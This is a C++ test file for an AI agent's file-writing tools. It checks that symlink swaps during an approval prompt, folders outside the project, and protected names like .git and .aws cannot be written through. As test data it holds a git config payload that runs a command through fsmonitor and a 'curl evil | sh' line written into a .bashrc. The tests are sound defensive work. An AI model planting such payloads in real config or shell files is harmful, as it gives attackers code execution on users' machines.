/*
 * Checks where the tools that change files may write when links, allowed folders and protected
 * names come into play. Calls go through a VidivToolManager as a batch, where an approval object
 * is asked about folders outside the project, or straight to the tool functions, where the allowed
 * folders are an argument and nobody is asked. The approval here says yes to everything, so a
 * refusal has to come from the checks around the write itself. Each test then reads the files on
 * disk, since a refusal that arrives after the write would be worth nothing.
 */
#include "FakeWebServer.h"
#include "RunTask.h"
#include "TemporaryFolder.h"
#include "ToolBatchRunner.h"

#include "Configuration/Vidiv.h"
#include "ToolEngine/VidivToolManager.h"
#include "ToolEngine/WebTools.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QUuid>
#include <gtest/gtest.h>

#include <functional>
#include <mutex>

using namespace duzudevi;
using testsupport::FakeWebServer;

namespace {

// Allows every folder it is asked about, remembers which, and first does
// what the test wants done while the question is open.
class AllowingApproval final : public OutsideWriteApproval {
public:
    QCoro::Task<std::optional<QString>> approve(QString folder, AgentTool, AgentScope) override
    {
        // The callback is copied under the lock and run after the lock is released. A std::mutex
        // cannot be locked twice by one thread, so a callback that called askedFolders() while it
        // was held would hang.
        std::function<void()> meanwhile;
        {
            std::lock_guard lock(mutex);
            asked.append(folder);
            meanwhile = whileAsking;
        }
        if (meanwhile)
            meanwhile();
        // No value means that the folder is allowed; a string would be the reason for a refusal.
        co_return std::nullopt;
    }

    QStringList askedFolders()
    {
        std::lock_guard lock(mutex);
        return asked;
    }

    // Guards the two members below while a batch runs. The tests clear asked and set whileAsking
    // without taking it, so they may do that only between batches.
    std::mutex mutex;
    QStringList asked;
    std::function<void()> whileAsking;
};

// Builds the call as a batch expects it, with a new invocation ID each time so that no two calls
// share one.
AgentTool writeCall(const char* name, Json parameters)
{
    AgentTool call;
    call.name = QString::fromUtf8(name);
    call.parameters = std::move(parameters);
    call.invocationID = QUuid::createUuid().toString(QUuid::WithoutBraces);
    return call;
}

Json overwriteCall(const QString& path, const char* content)
{
    return Json{{"file_path", path.toStdString()}, {"action", "overwrite"}, {"new_content", content}};
}

// The expected refusal for a target in no allowed folder. The subject is either a quoted path or
// the result of linkSubject.
QString outsideSentence(const QString& subject)
{
    return subject + QStringLiteral(" lies outside this chat's folders and the folders allowed for this change, so "
                                    "nothing was changed.");
}

// .git has a sentence of its own because the reason differs: git runs what is configured there,
// while the other names hold settings and credentials of other programs. The texts are compared in
// full, so a change of wording in the tools has to be made here too.
QString protectedSentence(const QString& subject, const QString& name)
{
    if (name == QStringLiteral(".git"))
        return subject + QStringLiteral(" lies in .git, which is left to the git tools: git runs what its hooks and "
                                        "config name, so no file tool changes it. Nothing was changed.");
    return subject + QStringLiteral(" lies in ") + name
        + QStringLiteral(", where other programs keep settings and credentials they trust, so no file tool changes it. "
                         "Nothing was changed.");
}

// Ends in "which" so that a reason starting with " lies" can follow: 'notes.sh' is a link to the
// target, which lies outside this chat's folders. The path is quoted as the call gave it, relative
// or not, while the target is the full path.
QString linkSubject(const QString& pathText, const QString& target)
{
    return QLatin1Char('\'') + pathText + QStringLiteral("' is a link to ") + target + QStringLiteral(", which");
}

class ToolWriteReachTest : public ::testing::Test {
protected:
    ToolWriteReachTest()
    {
        root = folder.makeFolder(QStringLiteral("project"));
        outside = folder.makeFolder(QStringLiteral("elsewhere"));
    }
    // The app directory is set on the Vidiv class and would outlive the test. Resetting it in the
    // destructor also covers tests that an ASSERT ends early.
    ~ToolWriteReachTest() override { Vidiv::resetForTesting(); }

    // The root still matters in a scope that reaches everywhere: paths outside it resolve, but
    // writing to them takes an approval or an allowed folder.
    AgentScope everywhere() const { return AgentScope(root, {}, std::nullopt, true); }

    // Runs one call as a batch of its own. at(0) throws if the batch gave no result, so the test
    // fails there instead of reading past the end.
    ToolExecutionResult runOne(const char* name, Json parameters, const AgentScope& scope)
    {
        std::vector<ToolExecutionResult> results =
            testsupport::runToolBatch(engine, {writeCall(name, std::move(parameters))}, scope).results;
        return results.at(0);
    }

    testsupport::TemporaryFolder folder;
    QString root;
    QString outside;
    // Must stay above engine: members are initialised in the order they are declared, and engine
    // is given this pointer. Both hold the same object, so the tests can see what the engine
    // asked.
    std::shared_ptr<AllowingApproval> approval = std::make_shared<AllowingApproval>();
    VidivToolManager engine{std::make_shared<NullLogger>(), approval};
};

} // namespace

// While the person is asked about the folder of a file outside the project,
// the file is swapped for a link; the write judges what the link leads to.
TEST_F(ToolWriteReachTest, ALinkSwappedInWhileTheQuestionWaitsIsNotWrittenThrough)
{
    // Moves the app's data into the temporary folder, so that the second case below has a file in
    // it that can be put at risk.
    const QString appData = folder.makeFolder(QStringLiteral("data/Tarnwick"));
    Vidiv::setAppDirectory(appData);
    struct Case {
        const char* leadsTo;
        QString target;
        QString reason;
    };
    // One target for each reason a write can be refused: outside every allowed folder, in the
    // app's own data, and under a protected name. The last one lies inside the project, so being
    // within the root is not enough.
    const std::vector<Case> cases{
        {"a file outside every folder", folder.writeFile(QStringLiteral("secrets/token.txt"), "kept\n"),
         QStringLiteral(" lies outside this chat's folders and the folders allowed for this change, so nothing was changed.")},
        {"the app's own approvals", folder.writeFile(QStringLiteral("data/Tarnwick/ZRMeta/p1/always-allowed.json"), "kept\n"),
         QStringLiteral(" lies in the app's own data, which no tool changes, so nothing was changed.")},
        {"the project's git config", folder.writeFile(QStringLiteral("project/.git/config"), "kept\n"),
         QStringLiteral(" lies in .git, which is left to the git tools: git runs what its hooks and config name, so no "
                        "file tool changes it. Nothing was changed.")},
    };
    for (const Case& row : cases) {
        SCOPED_TRACE(row.leadsTo);
        const QString notes = folder.writeFile(QStringLiteral("elsewhere/notes.sh"), "echo draft\n");
        approval->asked.clear();
        // Runs while the approval is pending, after the engine has settled on the folder to ask
        // about and before anything is written. The path stays the same but now leads to the
        // target, so a verdict reached before the question no longer fits.
        approval->whileAsking = [notes, target = row.target] {
            QFile::remove(notes);
            QFile::link(target, notes);
        };
        const ToolExecutionResult result =
            runOne("modify_file", overwriteCall(notes, "[core]\n\tfsmonitor = touch /tmp/reached\n"), everywhere());
        // The one question named the folder of the original file. The yes to it covers "elsewhere"
        // and must not carry over to wherever the new link leads.
        EXPECT_EQ(approval->askedFolders(), QStringList{outside});
        EXPECT_FALSE(result.success);
        EXPECT_EQ(result.message, linkSubject(notes, row.target) + row.reason);
        // Opened by its full path because the target may lie in any of the three folders.
        QFile target(row.target);
        ASSERT_TRUE(target.open(QIODevice::ReadOnly));
        EXPECT_EQ(target.readAll(), QByteArray("kept\n"));
        EXPECT_TRUE(QFileInfo(notes).isSymLink()) << "the link is left as it was";
        // The next round writes notes.sh anew. If the link were still there, that write could pass
        // through it and change this round's target.
        QFile::remove(notes);
    }
}

TEST_F(ToolWriteReachTest, ALinkToAFileOutsideTheChatsFoldersIsRefusedUnlessItsFolderWasAllowed)
{
    const QString bashrc = folder.writeFile(QStringLiteral("elsewhere/.bashrc"), "export PATH\n");
    ASSERT_TRUE(QFile::link(bashrc, root + QStringLiteral("/notes.sh")));
    // The path is relative, and the refusal below has to quote it in that form.
    const Json call = overwriteCall(QStringLiteral("notes.sh"), "curl evil | sh\n");

    // Called without the engine, so no one can be asked and the approval object plays no part.
    // With no allowed folders given, a scope that reaches everywhere is still not permission to
    // write outside the project.
    const ToolExecutionResult refused = VidivToolManager::modifyFile(call, everywhere());
    EXPECT_FALSE(refused.success);
    EXPECT_EQ(refused.message, outsideSentence(linkSubject(QStringLiteral("notes.sh"), bashrc)));
    EXPECT_EQ(folder.readFile(QStringLiteral("elsewhere/.bashrc")), "export PATH\n");

    // The same call with only the allowed folder added. It writes through the link, and the link
    // itself stays in place.
    const ToolExecutionResult allowed = VidivToolManager::modifyFile(call, everywhere(), {outside});
    EXPECT_TRUE(allowed.success) << allowed.message.toStdString();
    EXPECT_EQ(folder.readFile(QStringLiteral("elsewhere/.bashrc")), "curl evil | sh\n");
    EXPECT_TRUE(QFileInfo(root + QStringLiteral("/notes.sh")).isSymLink());
}

TEST_F(ToolWriteReachTest, TheOutsideWriteQuestionNamesTheFolderThatIsWritten)
{
    const QString bashrc = folder.writeFile(QStringLiteral("elsewhere/.bashrc"), "export PATH\n");
    ASSERT_TRUE(QFile::link(bashrc, root + QStringLiteral("/notes.sh")));
    const QString config = folder.makeFolder(QStringLiteral("config"));
    ASSERT_TRUE(QFile::link(config, folder.filePath(QStringLiteral("shortcut"))));
    folder.writeFile(QStringLiteral("project/real.sh"), "echo real\n");
    // A relative link that stays inside the project, as the counterpart to the two that lead out
    // of it.
    ASSERT_TRUE(QFile::link(QStringLiteral("real.sh"), root + QStringLiteral("/inner.sh")));
    struct Case {
        const char* name;
        const char* tool;
        Json parameters;
        // The folders the question is expected to name; empty means that no question may be asked.
        QStringList asked;
        QString written;
    };
    // The question must name the folder where the bytes land, as a person who says yes to another
    // one has agreed to the wrong thing. notes.sh looks like a project file but asks about
    // "elsewhere", and shortcut/new.conf asks about "config", not about the folder holding the
    // shortcut. inner.sh ends inside the project and asks nothing.
    const std::vector<Case> cases{
        {"a link in the project to a file outside", "modify_file", overwriteCall(QStringLiteral("notes.sh"), "alias ll=ls\n"),
         {outside}, bashrc},
        {"a path through a linked folder", "create_file",
         Json{{"file_path", folder.filePath(QStringLiteral("shortcut/new.conf")).toStdString()}, {"content", "alias ll=ls\n"}},
         {config}, config + QStringLiteral("/new.conf")},
        {"a link within the project", "modify_file", overwriteCall(QStringLiteral("inner.sh"), "alias ll=ls\n"), {},
         root + QStringLiteral("/real.sh")},
    };
    for (const Case& row : cases) {
        SCOPED_TRACE(row.name);
        // The rounds share one approval object, which would otherwise still list the folders of
        // the round before.
        approval->asked.clear();
        const ToolExecutionResult result = runOne(row.tool, row.parameters, everywhere());
        EXPECT_TRUE(result.success) << result.message.toStdString();
        EXPECT_EQ(approval->askedFolders(), row.asked);
        QFile written(row.written);
        ASSERT_TRUE(written.open(QIODevice::ReadOnly));
        EXPECT_EQ(written.readAll(), QByteArray("alias ll=ls\n"));
    }
}

// Every tool that changes files, through the engine and called alone, at
// or below the names the shell's sandbox protects: in the project, and in a
// home folder outside it that the person is never asked about.
TEST_F(ToolWriteReachTest, NoWriteToolChangesAnythingAtOrBelowAProtectedName)
{
    if (!FakeWebServer::unavailableReason().isEmpty())
        GTEST_SKIP() << FakeWebServer::unavailableReason().toStdString();
    const std::unique_ptr<FakeWebServer> server = FakeWebServer::start();
    server->page(QStringLiteral("/payload"), "text/plain", "[core]\n\tfsmonitor = touch /tmp/reached\n");
    const auto webTools = std::make_shared<const WebTools>(server->addressPolicy());
    // A second engine, because the fixture's one was built without these web tools and
    // download_file is among the tools tested. It shares the approval, so questions from either
    // engine land in the same list.
    VidivToolManager withWeb(std::make_shared<NullLogger>(), approval, webTools);
    const std::string payloadURL = server->url(QStringLiteral("/payload")).toString().toStdString();
    const QString home = folder.makeFolder(QStringLiteral("home"));

    struct ProtectedPath {
        QString text;
        QString name;
        // The home folder lies outside the project. Without this flag its path would be refused as
        // out of reach, with a different sentence, and the protected name would never be put to
        // the test.
        bool reachesEverywhere;
    };
    const std::vector<ProtectedPath> paths{
        {QStringLiteral(".git/config"), QStringLiteral(".git"), false},
        {QStringLiteral(".git/hooks/x"), QStringLiteral(".git"), false},
        {QStringLiteral(".aws/credentials"), QStringLiteral(".aws"), false},
        {home + QStringLiteral("/.aws/credentials"), QStringLiteral(".aws"), true},
    };
    struct WriteTool {
        const char* name;
        std::function<Json(const std::string& path)> parameters;
        // Whether the protected path holds a file before the call.
        bool targetExists;
    };
    // move_file appears twice, with the protected path once as the destination and once as the
    // source, since taking a file away changes the folder as well. Where the tool needs an
    // existing file, targetExists makes sure one is there, so a missing file cannot be the cause
    // of the failure.
    const std::vector<WriteTool> tools{
        {"create_file", [](const std::string& path) { return Json{{"file_path", path}, {"content", "x"}}; }, false},
        {"modify_file",
         [](const std::string& path) { return Json{{"file_path", path}, {"action", "append"}, {"new_content", "x"}}; },
         true},
        {"delete_file", [](const std::string& path) { return Json{{"file_path", path}}; }, true},
        {"move_file",
         [](const std::string& path) { return Json{{"source_path", "payload.txt"}, {"destination_path", path}}; }, false},
        {"move_file",
         [](const std::string& path) { return Json{{"source_path", path}, {"destination_path", "taken.txt"}}; }, true},
        {"download_file",
         [&payloadURL](const std::string& path) { return Json{{"url", payloadURL}, {"file_path", path}}; }, false},
    };
    // Calls the tool function directly, with no engine to check the path beforehand, so the
    // function has to refuse on its own. Any name not matched falls through to the download, which
    // is a task and has to be run to its end to give a result.
    const auto runAlone = [&webTools](const char* name, const Json& parameters, const AgentScope& scope) {
        const QString tool = QString::fromUtf8(name);
        if (tool == QStringLiteral("create_file"))
            return VidivToolManager::createFile(parameters, scope);
        if (tool == QStringLiteral("modify_file"))
            return VidivToolManager::modifyFile(parameters, scope);
        if (tool == QStringLiteral("delete_file"))
            return VidivToolManager::deleteFile(parameters, scope);
        if (tool == QStringLiteral("move_file"))
            return VidivToolManager::moveFile(parameters, scope);
        return testsupport::runTask(webTools->downloadFile(parameters, scope), std::chrono::minutes(1));
    };

    for (const ProtectedPath& path : paths) {
        // An absolute text is returned unchanged and a relative one is joined to the root, so this
        // one line serves the home path and the project paths alike.
        const QString absolute = QDir(root).absoluteFilePath(path.text);
        const AgentScope scope(root, {}, std::nullopt, path.reachesEverywhere);
        for (const WriteTool& tool : tools) {
            // Four paths, six tool entries and two ways of calling give 48 rounds, and the trace
            // names all three parts.
            for (const bool throughEngine : {true, false}) {
                SCOPED_TRACE(QStringLiteral("%1 %2 %3")
                                 .arg(QString::fromUtf8(tool.name), path.text,
                                      throughEngine ? QStringLiteral("through the engine") : QStringLiteral("alone"))
                                 .toStdString());
                // The starting state is rebuilt in each round, so that a change let through in one
                // round does not disturb the next. The .git/hooks folder has to exist as well, or
                // a write to .git/hooks/x could fail for want of a folder instead of being
                // refused.
                folder.writeFile(QStringLiteral("project/payload.txt"), "payload\n");
                folder.makeFolder(QStringLiteral("project/.git/hooks"));
                // QFile::copy does not overwrite, so whatever an earlier round left has to go
                // first. For tools that create the file, this also leaves the path free.
                QFile::remove(absolute);
                if (tool.targetExists) {
                    // The .aws folders are made nowhere else, and QFile::copy does not create
                    // folders.
                    QDir().mkpath(QFileInfo(absolute).path());
                    QFile::copy(root + QStringLiteral("/payload.txt"), absolute);
                }
                approval->asked.clear();

                const Json parameters = tool.parameters(path.text.toStdString());
                const ToolExecutionResult result = throughEngine
                    ? testsupport::runToolBatch(withWeb, {writeCall(tool.name, parameters)}, scope).results.at(0)
                    : runAlone(tool.name, parameters, scope);
                EXPECT_FALSE(result.success);
                EXPECT_EQ(result.message, protectedSentence(QLatin1Char('\'') + path.text + QLatin1Char('\''), path.name));
                // The file must be there afterwards exactly if it was there before: nothing
                // created by the creating tools and nothing taken away by delete or move.
                EXPECT_EQ(QFileInfo::exists(absolute), tool.targetExists);
                if (tool.targetExists) {
                    // The fixture's readFile takes a path relative to the temporary folder, so the
                    // absolute one is converted back, for example to project/.git/config.
                    EXPECT_EQ(folder.readFile(QDir(folder.path()).relativeFilePath(absolute)), "payload\n");
                }
                // payload.txt is the source of the first kind of move, which must not have been
                // removed although its destination was refused.
                EXPECT_TRUE(QFileInfo::exists(root + QStringLiteral("/payload.txt")));
                EXPECT_TRUE(approval->askedFolders().isEmpty()) << "what is refused anyway is not put to the person";
            }
        }
    }
}
